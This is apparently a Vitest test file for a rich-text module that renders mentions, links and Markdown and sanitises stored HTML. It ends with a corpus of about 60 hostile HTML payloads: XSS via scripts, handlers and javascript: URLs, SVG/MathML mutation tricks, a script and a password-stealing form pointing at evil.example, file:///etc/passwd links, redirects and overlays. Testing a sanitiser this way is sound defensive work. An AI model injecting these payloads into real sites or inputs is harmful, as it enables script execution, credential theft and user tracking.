// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';

import { MentionedUser } from '../models/mutables/option';
import { mentionSpan, parseTextToHtml, sanitizeStoredHtml, storedLink } from './html_text';

const user = (id: string, displayName: string, email = `${id}@example.com`) =>
  new MentionedUser({ id, email, displayName, userColor: 'indigo-600' });

const bob = user('u-bob', 'Bob Smith');
const ann = user('u-ann', 'Ann');
const annLee = user('u-annlee', 'Ann Lee');

// The stored forms, written out as other clients read them.
const span = (email: string, name: string) =>
  `<span data-type="mention" class="text-primary"data-id="${email}" data-label="${name}">@${name}</span>`;
/**
 * The address goes unescaped into both the href and the visible text, so ?b=1&c=2 keeps a bare
 * ampersand, while an ampersand in ordinary text is expected as an entity.
 */
const link = (url: string) =>
  `<a target="_blank" rel="noopener noreferrer nofollow" class="text-primary text-primary" href="${url}">${url}</a>`;
const p = (inner: string) => `<p>${inner}</p>\n`;

describe('stored forms', () => {
  it('writes the mention span and the link exactly', () => {
    // An exact compare also pins attribute order and spacing: no space stands before data-id, and
    // the name appears twice, in data-label and after the @.
    expect(mentionSpan('bob@example.com', 'Bob Smith')).toBe(span('bob@example.com', 'Bob Smith'));
    expect(storedLink('https://velbo.example/a?b=1&c=2')).toBe(link('https://velbo.example/a?b=1&c=2'));
  });

  it('escapes names and addresses that carry markup', () => {
    // A raw quote in the address would end data-id early, and a raw angle bracket in the name
    // would open an element, so both are expected as entities.
    expect(mentionSpan('x"@e.com', '<b>Eve</b> & "co"')).toBe(
      '<span data-type="mention" class="text-primary"data-id="x&quot;@e.com" ' +
        'data-label="&lt;b&gt;Eve&lt;/b&gt; &amp; &quot;co&quot;">@&lt;b&gt;Eve&lt;/b&gt; &amp; &quot;co&quot;</span>',
    );
  });
});

describe('parseTextToHtml', () => {
  it.each<[string, string, readonly MentionedUser[], string, string[]]>([
    [
      'one picked mention',
      'Hi @Bob Smith',
      [bob],
      p(`Hi ${span('u-bob@example.com', 'Bob Smith')}`),
      ['u-bob'],
    ],
    ['@ names without picks', 'Hi @Bob Smith', [], p('Hi @Bob Smith'), []],
    ['picks that no "@" precedes', 'Hi Bob Smith', [bob], p('Hi Bob Smith'), []],
    [
      'a plain occurrence of the name stays text',
      'Bob Smith said hi to @Bob Smith',
      [bob],
      p(`Bob Smith said hi to ${span('u-bob@example.com', 'Bob Smith')}`),
      ['u-bob'],
    ],
    ['a name inside a longer word', '@Annabel and mail@Ann', [ann], p('@Annabel and mail@Ann'), []],
    [
      'the longer of two names that share a start',
      '@Ann Lee and @Ann.',
      [ann, annLee],
      p(`${span('u-annlee@example.com', 'Ann Lee')} and ${span('u-ann@example.com', 'Ann')}.`),
      ['u-ann', 'u-annlee'],
    ],
    [
      'ids in pick order, each once',
      '@Ann, @Bob Smith and @Ann again',
      [bob, ann, ann],
      p(
        `${span('u-ann@example.com', 'Ann')}, ${span('u-bob@example.com', 'Bob Smith')} and ${span('u-ann@example.com', 'Ann')} again`,
      ),
      ['u-bob', 'u-ann'],
    ],
    [
      'names with pattern characters match literally',
      'cc @Dr. (Who)? and @Dr  (Who)',
      [user('u-who', 'Dr. (Who)?')],
      p(`cc ${span('u-who@example.com', 'Dr. (Who)?')} and @Dr  (Who)`),
      ['u-who'],
    ],
    [
      '"$" patterns in the text and the name stay as typed',
      '$& costs $1 for @$& Co',
      [user('u-d', '$& Co')],
      p(`$&amp; costs $1 for ${span('u-d@example.com', '$&amp; Co')}`),
      ['u-d'],
    ],
  ])('%s', (_name, text, users, html, ids) => {
    expect(parseTextToHtml(text, users)).toEqual({ html, mentionIds: ids });
  });

  it.each([
    ['www.velbo.example/path?q=1&x=2', p(link('www.velbo.example/path?q=1&x=2'))],
    ['see https://velbo.example/a-b/c.', p(`see ${link('https://velbo.example/a-b/c')}.`)],
    ['ftp://files.example/x', p(link('ftp://files.example/x'))],
    ['(www.a.example)', p(`(${link('www.a.example')})`)],
    ['version 2.5, e.g. v1.2 and file.txt', p('version 2.5, e.g. v1.2 and file.txt')],
    ['mail me at ann@www.example.com', p('mail me at ann@www.example.com')],
    ['no scheme: example.com', p('no scheme: example.com')],
  ])('links %j', (text, html) => {
    expect(parseTextToHtml(text, []).html).toBe(html);
  });

  it('writes typed lines as one paragraph with line breaks', () => {
    // A carriage return and line feed together make one break, so three typed lines give two br
    // elements.
    expect(parseTextToHtml('first\nsecond\r\nthird', []).html).toBe(p('first<br />second<br />third'));
  });

  it('applies Markdown and shows typed HTML as text', () => {
    expect(parseTextToHtml('a *word* <img src=x onerror=alert(1)> & <b>b</b>', []).html).toBe(
      p('a <em>word</em> &lt;img src=x onerror=alert(1)&gt; &amp; &lt;b&gt;b&lt;/b&gt;'),
    );
  });

  it('keeps mentions and links out of Markdown and out of attributes', () => {
    const { html } = parseTextToHtml('*@Ann* `@Ann` ![@Ann](p.png) [x](www.a.example) my_www.b.example_', [
      ann,
    ]);
    expect(html).toBe(
      p(
        `<em>${span('u-ann@example.com', 'Ann')}</em> <code>@Ann</code> <img src="p.png" alt="@Ann" /> ` +
          '<a href="www.a.example">x</a> my_www.b.example_',
      ),
    );
  });

  it('drops the private marker characters a user might type', () => {
    expect(parseTextToHtml('a\uE0000\uE001b', []).html).toBe(p('a0b'));
  });
});

describe('sanitizeStoredHtml', () => {
  it('keeps the stored forms', () => {
    const stored = p(`Hi ${span('a@e.com', 'Ann')} ${link('https://a.example')}<br />x`);
    // Parsing and serialising respell the markup, for example the br slash disappears, so the case
    // looks for parts instead of comparing the whole string.
    const safe = sanitizeStoredHtml(stored);
    expect(safe).toContain('data-id="a@e.com"');
    expect(safe).toContain('data-label="Ann"');
    expect(safe).toContain('target="_blank"');
    expect(safe).toContain('href="https://a.example"');
    expect(safe).toContain('<br>');
  });

  // Pairs of input and exact output. A refused address loses the href but keeps the anchor and its
  // text. A target of _self becomes _blank, while a link with no target gets none; both gain rel.
  // Style is filtered by declaration, so color survives beside position, but class is judged as a
  // whole: "ion-page text-primary" is dropped entirely.
  it.each([
    ['<p>a<script>alert(1)</script></p>', '<p>a</p>'],
    ['<img src=x onerror=alert(1)>', ''],
    ['<a href="javascript:alert(1)">j</a>', '<a>j</a>'],
    ['<span style=color:#2196f3;>x</span>', '<span style="color:#2196f3;">x</span>'],
    [
      '<a target="_self" href="https://a.example">l</a>',
      '<a target="_blank" href="https://a.example" rel="noopener noreferrer">l</a>',
    ],
    ['<a href="https://a.example">l</a>', '<a href="https://a.example" rel="noopener noreferrer">l</a>'],
    ['<span style="position:fixed;inset:0;color:#fff">x</span>', '<span style="color:#fff;">x</span>'],
    ['<span class="ion-page text-primary">x</span>', '<span>x</span>'],
  ])('sanitises %j', (dirty, clean) => {
    expect(sanitizeStoredHtml(dirty)).toBe(clean);
  });

  it.each([
    ['a mention', p(`Hi ${span('a@e.com', 'Ann Lee')} and ${mentionSpan('x"y@e.com', '<b>Eve</b>')}`)],
    ['a link', p(`see ${link('https://velbo.example/a?b=1&c=2')} and ${link('www.a.example/x')}`)],
    ['a mail link', '<p><a href="mailto:a@e.com" rel="noopener noreferrer">mail</a></p>'],
    ['line breaks and emphasis', p('a<br />b <em>c</em> <strong>d</strong>')],
    ['lists', '<ul><li>a</li><li>b<ol start="3"><li>c</li></ol></li></ul>'],
    ['code and quotes', '<blockquote><p><code>x &lt; y</code></p></blockquote><pre><code>z</code></pre>'],
    ['a typed note', parseTextToHtml('# Pour\nAsk @Ann about *www.a.example*\n- one\n- two', [ann]).html],
    [
      'a word diff',
      ' <span style=background-color:#d1fae5;color:#394071;>new words</span> <span style=background-color:' +
        '#ffe4e6;text-decoration:line-through;color:#394071;text-decoration-color:#394071;>old</span> ' +
        `<span style=color:#2196f3;>${span('a@e.com', 'Ann')} </span> same`,
    ],
  ])('passes %s through unchanged', (_name, stored) => {
    // The parsed form is the yardstick because parsing alone already respells the input:
    // style=color:#2196f3; gains quotes and br loses its slash.
    expect(sanitizeStoredHtml(stored)).toBe(parsed(stored));
  });
});

// Payloads of scripts, handlers, script addresses, SVG and MathML tricks, mutation XSS, forms,
// overlays, remote media and embedded documents.
const PAYLOADS = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="https://tracker.example/pixel.gif" width=1 height=1>',
  '<p onclick="alert(1)">x</p>',
  '<span onmouseover=alert(1) data-type="mention">x</span>',
  '<body onload=alert(1)>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=" &#14;javascript:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<a href="intent://x#Intent;end">x</a>',
  '<a href="/relative/in-app">x</a>',
  '<a href="https://a.example" target="_top" onclick="alert(1)">x</a>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in</button></form>',
  '<input autofocus onfocus=alert(1)>',
  '<textarea>x</textarea><select><option>a</option></select>',
  '<button formaction="https://evil.example">Go</button>',
  '<a href="https://evil.example" style="position:fixed;top:0;left:0;width:100%;height:100%;opacity:0">x</a>',
  '<span style="position:absolute;inset:0;z-index:9999">x</span>',
  '<span style="background:url(https://tracker.example/p.gif)">x</span>',
  '<span style="color:expression(alert(1))">x</span>',
  '<span style="color:#fff;posit\\ion:fixed">x</span>',
  '<span style="color:red/*x*/;top:0">x</span>',
  '<span class="ion-page fixed-overlay">x</span>',
  '<video src="https://evil.example/v.mp4" autoplay muted loop></video>',
  '<audio src="https://evil.example/a.mp3" autoplay></audio>',
  '<picture><source srcset="https://tracker.example/p.gif"></picture>',
  '<link rel="stylesheet" href="https://evil.example/s.css">',
  '<style>*{display:none}</style>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<img name="cookie"><form id="location">',
  '<div id="__proto__" name="body">x</div>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<details open ontoggle=alert(1)>',
  '<p data-x="1" aria-label="Sign in" title="Sign in" id="login">x</p>',
  '<a href="https://a.example" ping="https://tracker.example">x</a>',
  '<span data-type="mention" data-id="a@e.com" data-label="Ann" onclick=alert(1) style=position:fixed>@Ann</span>',
  '<<script>alert(1)//<</script>',
  '<scr<script>ipt>alert(1)</script>',
  '<img src=`x` onerror=alert(1)>',
  '<a href="https://a.example"><img src=x onerror=alert(1)></a>',
  '<p>a<!-- --><img src=x onerror=alert(1)>-->b</p>',
];

/**
 * Elements accepted without any attribute, because none of them has an entry in ATTRIBUTES.
 * tagName is upper case for HTML elements but keeps its case in SVG and MathML, so an svg matches
 * nothing here and is reported. IMG is absent too, so a surviving image is reported.
 */
const ELEMENTS = new Set([
  'P',
  'BR',
  'EM',
  'STRONG',
  'B',
  'I',
  'U',
  'S',
  'DEL',
  'CODE',
  'PRE',
  'BLOCKQUOTE',
  'H1',
  'H2',
  'H3',
  'H4',
  'H5',
  'H6',
]);
/**
 * An entry does two jobs: its key admits the element and its list admits the attributes. Without
 * their empty lists, UL and LI would be reported as unknown elements.
 */
const ATTRIBUTES: Readonly<Record<string, readonly string[]>> = {
  A: ['href', 'target', 'rel', 'class'],
  SPAN: ['data-type', 'data-id', 'data-label', 'class', 'style'],
  OL: ['start'],
  UL: [],
  LI: [],
};
/**
 * Matches one whole declaration. The anchors at both ends reject anything added around it, and a
 * colour must be # and 3 to 8 hex digits, so color:red and url() values fail.
 */
const STYLE =
  /^(?:(?:color|background-color|text-decoration-color):#[0-9a-f]{3,8}|text-decoration:line-through);?$/i;

/** Every element and attribute of sanitised HTML that the stored forms do not hold. */
function strangers(html: string): string[] {
  // A template's content is inert: scripts don't run and images don't load while the result is
  // inspected. Its nodes live in the content fragment, which is why the query below goes through
  // t.content.
  const t = document.createElement('template');
  t.innerHTML = html;
  const found: string[] = [];
  for (const el of t.content.querySelectorAll('*')) {
    const allowed = ATTRIBUTES[el.tagName];
    if (!ELEMENTS.has(el.tagName) && allowed === undefined) found.push(el.tagName);
    for (const { name, value } of el.attributes) {
      if (!(allowed ?? []).includes(name)) found.push(`${el.tagName}[${name}]`);
      if (name === 'href' && !/^(?:https?:|mailto:|www\.)/.test(value)) found.push(`href=${value}`);
      // The comparison is exact, so the doubled text-primary of a stored link would count as a
      // stranger; none of the payloads carries it.
      if (name === 'class' && value !== 'text-primary') found.push(`class=${value}`);
      // "color:#fff;" splits into the declaration and an empty string, so the empty piece has to
      // pass.
      if (name === 'style' && !value.split(';').every((d) => d === '' || STYLE.test(d))) found.push(value);
    }
    // An anchor that lost its href needs no rel. With an href, noopener must come before
    // noreferrer; a trailing nofollow is accepted.
    if (
      el.tagName === 'A' &&
      el.hasAttribute('href') &&
      !/\bnoopener\b.*\bnoreferrer\b/.test(el.getAttribute('rel') ?? '')
    )
      found.push('A without noopener noreferrer');
  }
  return found;
}

describe('sanitizeStoredHtml against hostile HTML', () => {
  it('holds a corpus of at least 40 payloads', () => {
    expect(PAYLOADS.length).toBeGreaterThanOrEqual(40);
  });

  it.each(PAYLOADS)('leaves nothing executable or deceptive of %j', (payload) => {
    const once = sanitizeStoredHtml(payload);
    expect(strangers(once)).toEqual([]);
    // A second pass changes nothing: the output does not mutate into something else when parsed.
    expect(sanitizeStoredHtml(once)).toBe(once);
    // Inspects the result again after one more parse and serialise round, in which nested or
    // unclosed markup could take another shape.
    expect(strangers(parsed(once))).toEqual([]);
  });
});

/** The DOM's own serialisation of some HTML: the stored form as any reader parses it. */
function parsed(html: string): string {
  const t = document.createElement('template');
  t.innerHTML = html;
  return t.innerHTML;
}
